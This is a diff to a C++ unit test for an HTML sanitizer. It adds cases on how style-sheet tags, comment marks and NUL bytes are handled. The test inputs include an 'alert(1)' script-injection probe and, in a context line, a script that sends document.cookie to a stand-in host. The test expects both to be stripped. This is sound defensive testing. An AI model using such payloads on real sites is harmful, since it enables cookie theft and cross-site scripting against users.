@@ -24,6 +24,12 @@ TEST(SafeHtml, FormattingStaysWhatRunsOrReachesOutGoes) {
         {"links and pictures of the folder", "<a href='Gen%C3%A8se 1-2.txt'>l</a><img src=\"../tools/a.png\" alt=x>",
          "<a href=\"Gen%C3%A8se 1-2.txt\">l</a><img src=\"../tools/a.png\" alt=\"x\">"},
         {"a style sheet", "<style>b{color:red}</style>x", "<style>b{color:red}</style>x"},
+        {"a style sheet in comment marks", "<STYLE><!--a:link {color: black}--></STYLE><a>l</a>",
+         "<style><!--a:link {color: black}--></style><a>l</a>"},
+        {"a style sheet ends at its end tag only", "<style>a<b></STYLE x><script>alert(1)</script>",
+         "<style>a<b></style>"},
+        {"a NUL in a style sheet joins nothing", std::string("<style>a</style\0>b</style>c", 27),
+         "<style>a</style?>b</style>c"},
         {"a lone < and legacy Greek", "a < b <3 lo,goj & <", "a &lt; b &lt;3 lo,goj & &lt;"},
         // Scripts and what runs them.
         {"script", "a<script>new Image().src='http://h/?d='+document.cookie</script>b", "ab"},
